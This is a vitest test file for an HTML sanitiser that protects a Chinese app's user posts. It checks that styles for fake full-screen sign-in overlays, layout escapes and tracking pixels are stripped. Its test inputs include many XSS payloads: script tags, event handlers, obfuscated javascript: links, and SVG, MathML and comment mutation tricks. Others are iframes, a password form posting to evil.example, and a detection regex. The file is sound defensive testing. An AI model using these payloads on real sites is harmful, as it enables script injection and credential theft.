/*
 * Feeds HTML strings to sanitizeHtml and checks what comes back, either as the returned string or
 * parsed again into an element whose attributes can be read. The first group covers styles and
 * classes that would let a post reach beyond its own area. The second covers markup that runs
 * script or loads other content, then inline data addresses and the size limits on styles. Cases
 * that must be dropped are paired with ordinary ones that must stay, so a rule made too strict
 * fails here as well as one made too loose. The tests share no state and can run in any order.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

/** The sanitised HTML parsed back, to read what each element kept. */
function parsed(html: string): HTMLElement {
  // Parsing the result again lets the tests ask for elements and attributes as the DOM reads them,
  // instead of depending on quoting or attribute order in the string.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}
/**
 * Gives null both when no element matches and when the match has no style attribute. Callers add
 * an empty string where a missing style is acceptable, and a non-null assertion where styles must
 * survive.
 */
const styleOf = (html: string, selector = '*') => parsed(html).querySelector<HTMLElement>(selector)?.getAttribute('style') ?? null

describe('sanitizeHtml keeps a post inside its own box', () => {
  // Each row holds a name for the test title and the HTML. The styled element is the outermost one
  // and must be a div, section or p, since the selector below looks for no others.
  it.each([
    [
      'a full-screen fake sign-in notice',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background-color:#fff">登录已过期<a href="https://evil.example/login">点此重新登录</a></div>',
    ],
    ['an absolute layer stacked high', '<section style="position: absolute; inset: 0; z-index: 2147483647">覆盖</section>'],
    ['a sticky banner', '<p style="position:sticky;top:0">置顶</p>'],
    ['a layer moved by a transform', '<div style="transform: translate(0, -400px) scale(3)">上移</div>'],
    ['content pulled up by a negative margin', '<div style="margin-top:-600px;margin-left:-.5em">上移</div>'],
    ['a tracking background picture', '<div style="background:url(https://evil.example/t.gif)">图</div>'],
    ['a picture through image-set', '<div style="background-image:image-set(\'https://evil.example/a.png\' 1x)">图</div>'],
    ['a layer wider than the post', '<div style="min-width:3000px;max-width:none">宽</div>'],
  ])('drops what lets %s escape', (_name, html) => {
    // Losing the whole attribute is a pass too, hence the fallback to an empty string.
    const style = styleOf(html, 'div, section, p') ?? ''
    // All rows are checked against the same substrings, and these match inside longer names: "top"
    // also catches margin-top, and "image" catches background-image. A new row must therefore not
    // contain a declaration such as padding-left that is expected to stay, because "left" would
    // fail it.
    for (const banned of ['position', 'z-index', 'inset', 'top', 'left', 'transform', 'url', 'image', '-600', '-.5', 'min-width', 'max-width']) {
      expect(style).not.toContain(banned)
    }
  })

  it("drops the app's own classes, which could restyle the post as a kit overlay", () => {
    const box = parsed('<div class="van-overlay qyj-phone" style="color:red">x</div>')
    expect(box.querySelector('div')!.hasAttribute('class')).toBe(false)
    // An exact comparison: "color:red" goes in and "color: red" comes out, with a space and no
    // closing semicolon. A change in how styles are written back breaks this line even if the same
    // declarations are kept.
    expect(box.querySelector('div')!.getAttribute('style')).toBe('color: red')
  })

  it('keeps ordinary inline styling of text, spacing, borders and sizes', () => {
    const style = styleOf(
      '<p style="color:#e33;font-size:16px;font-weight:bold;text-align:center;line-height:1.8;margin:10px 0;padding:4px 8px;border:1px solid #ddd;background-color:#fafafa;width:50%">正文</p>',
    )!
    // Shorthands are expected back as single properties, so "margin:10px 0" is looked up as
    // margin-top 10px and margin-left 0px, and the border through its top width.
    for (const kept of [
      'color: #e33', 'font-size: 16px', 'font-weight: bold', 'text-align: center', 'line-height: 1.8',
      'margin-top: 10px', 'margin-left: 0px', 'padding-left: 8px', 'border-top-width: 1px', 'background-color: #fafafa', 'width: 50%',
    ]) {
      // A DOM may write hex colours back as rgb(), so both spellings are accepted: #e33 is 238,
      // 51, 51 and #fafafa is 250, 250, 250.
      expect(style.replace(/rgb\(238, 51, 51\)/, '#e33').replace(/rgb\(250, 250, 250\)/, '#fafafa')).toContain(kept)
    }
  })

  it('removes a style attribute of which nothing may stay, and keeps the text', () => {
    const box = parsed('<span style="position:fixed;z-index:9">留下的文字</span>')
    // The attribute itself has to be gone; an empty style="" would fail.
    expect(box.querySelector('span')!.hasAttribute('style')).toBe(false)
    expect(box.textContent).toBe('留下的文字')
  })

  it('still drops scripts and handlers with the styles', () => {
    const html = sanitizeHtml('<img src="/a.png" onerror="alert(1)" style="position:fixed"><script>alert(2)</script>')
    expect(html).not.toMatch(/onerror|script|position/)
    // The picture must outlive its handler and its style, so removing the whole img element would
    // not pass.
    expect(html).toContain('src="/a.png"')
  })
})

describe('sanitizeHtml against hostile server HTML', () => {
  /** What may never survive: anything that runs script, loads a page or a form, or styles the app. */
  const RUNS = /<script|<iframe|<frame|<object|<embed|<form|<input|<button|<textarea|<select|<style|<link|<meta|<base|<svg|<math|<template|\son\w+=|javascript:|vbscript:|data:text|srcdoc|formaction|xlink/i

  // Several rows repeat one idea in other spellings (mixed case, entities, leading spaces), since
  // a browser resolves these before it acts on a link. The mutation rows use misnested or unclosed
  // markup, which can change its meaning when it is parsed a second time.
  it.each([
    ['a script', '<p>正文</p><script>alert(1)</script>'],
    ['a script hidden in its case', '<ScRiPt src="https://evil.example/x.js"></ScRiPt>'],
    ['a picture error handler', '<img src=x onerror=alert(1)>'],
    ['handlers on ordinary tags', '<p onclick="alert(1)" onmouseover="alert(2)">点</p><body onload=alert(3)>'],
    ['a focus handler that fires by itself', '<div tabindex=1 autofocus onfocus="alert(1)">x</div>'],
    ['a script link', '<a href="javascript:alert(1)">点我</a>'],
    ['a script link in mixed case', '<a href="JaVaScRiPt:alert(1)">点我</a>'],
    ['a script link behind spaces', '<a href="  \n javascript:alert(1)">点我</a>'],
    ['a script link split by a tab entity', '<a href="java&#x09;script:alert(1)">点我</a>'],
    ['a script link spelt in entities', '<a href="&#106;&#97;vascript:alert(1)">点我</a>'],
    ['a vbscript link', '<a href="vbscript:msgbox(1)">点我</a>'],
    ['a data page link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
    ['an SVG with its own script', '<svg><script>alert(1)</script></svg>'],
    ['an SVG load handler', '<svg onload=alert(1)><circle r=10 /></svg>'],
    ['an SVG script link', '<svg><a xlink:href="javascript:alert(1)"><text x=0 y=20>点我</text></a></svg>'],
    ['an SVG animation that sets a link', '<svg><a><animate attributeName=href values=javascript:alert(1) /><text y=20>点</text></a></svg>'],
    ['a MathML link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
    ['a MathML and style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a comment mutation', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    ['an iframe', '<iframe src="https://evil.example/login"></iframe>'],
    ['an iframe with its own page', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
    ['a fake sign-in form', '<form action="https://evil.example/steal"><input name="password" type="password"><button formaction="https://evil.example">登录</button></form>'],
    ['a page refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base address', '<base href="https://evil.example/"><a href="/pages/mine/index">我的</a>'],
    ['a style sheet over the app', '<style>body{display:none}.van-tabbar{opacity:0}</style><link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a template', '<template><img src=x onerror=alert(1)></template>'],
    ['a video with script addresses', '<video src="javascript:alert(1)" poster="javascript:alert(2)" onerror="alert(3)"></video>'],
  ])('drops what runs or loads in %s', (_name, html) => {
    // The pattern searches the returned string itself, ignoring case. A handler counts only after
    // whitespace and directly before an equals sign, so the bare word "onerror" in a text would
    // not match.
    expect(sanitizeHtml(html)).not.toMatch(RUNS)
  })

  it.each([
    ['an SVG picture from inline data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['an HTML page as a picture', '<img src="data:text/html,<script>alert(1)</script>">'],
    ['a video from inline data', '<video src="data:video/mp4;base64,AAAA"></video>'],
  ])('drops the address of %s', (_name, html) => {
    const media = parsed(html).querySelector('img, video')
    // The element has to stay and lose only its address: if it were removed, the optional call
    // would give undefined, which is not false.
    expect(media?.hasAttribute('src')).toBe(false)
  })

  it('keeps a picture of a listed kind from inline data', () => {
    // The counterpart to the rows above: the data: scheme alone is no reason to drop an address,
    // the media type decides. The value must come through unchanged.
    expect(parsed('<img src="data:image/png;base64,iVBORw0KGgo=">').querySelector('img')!.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=')
  })

  // The third column is the text that may not remain. "margin" demands that the property is gone
  // altogether, while "3000" bans only the width, so the border's style and colour may stay.
  it.each([
    ['a negative margin through calc()', '<p style="margin-left:calc(-600px)">上移</p>', 'margin'],
    ['a negative margin through a subtraction', '<p style="margin-top:calc(0px - 600px)">上移</p>', 'margin'],
    ['a negative margin through min()', '<p style="margin: min(-600px, 0px)">上移</p>', 'margin'],
    ['a negative indent', '<p style="text-indent:-9999px">藏在左边</p>', 'text-indent'],
    ['negative letter and word spacing', '<p style="letter-spacing:-500px;word-spacing:-2em">叠</p>', 'spacing'],
    ['a border wider than the screen', '<p style="border:3000px solid red">宽</p>', '3000'],
    ['a padding wider than the screen', '<p style="padding:0 2000px">宽</p>', '2000'],
    ['a padding relative to the box', '<p style="padding-left:80%">宽</p>', '80%'],
    ['a padding relative to the screen', '<p style="padding-right:60vw">宽</p>', '60vw'],
    ['a padding through calc()', '<p style="padding-left:calc(10px + 100vw)">宽</p>', 'vw'],
  ])('drops %s', (_name, html, banned) => {
    // For "padding:0 2000px" this leaves room for the zero top and bottom to survive while the
    // sides are dropped.
    expect(styleOf(html, 'p') ?? '').not.toContain(banned)
  })

  it('keeps small paddings, borders and positive spacing', () => {
    const style = styleOf('<p style="padding:0.5em 12px;border:2px dashed #ccc;letter-spacing:1px;text-indent:2em;margin:8px auto">正文</p>')!
    // Together with the rows above this brackets the limits without fixing them: a 12px padding
    // stays and 2000px goes, a 2px border stays and 3000px goes. Positive spacing and indents stay
    // where negative ones are dropped.
    for (const kept of ['padding-top: 0.5em', 'padding-left: 12px', 'border-top-width: 2px', 'letter-spacing: 1px', 'text-indent: 2em', 'margin-top: 8px']) {
      expect(style).toContain(kept)
    }
  })

  it('keeps the text of what it drops', () => {
    const box = parsed('<form><p onclick="alert(1)">表单里的字</p></form><svg><text>图里的字</text></svg><iframe>框里的字</iframe>')
    // Dropping the form must not take its contents along: the paragraph inside survives with its
    // text, and the next check finds it there without its click handler.
    expect(box.textContent).toContain('表单里的字')
    expect(box.querySelector('p')!.hasAttribute('onclick')).toBe(false)
  })
})
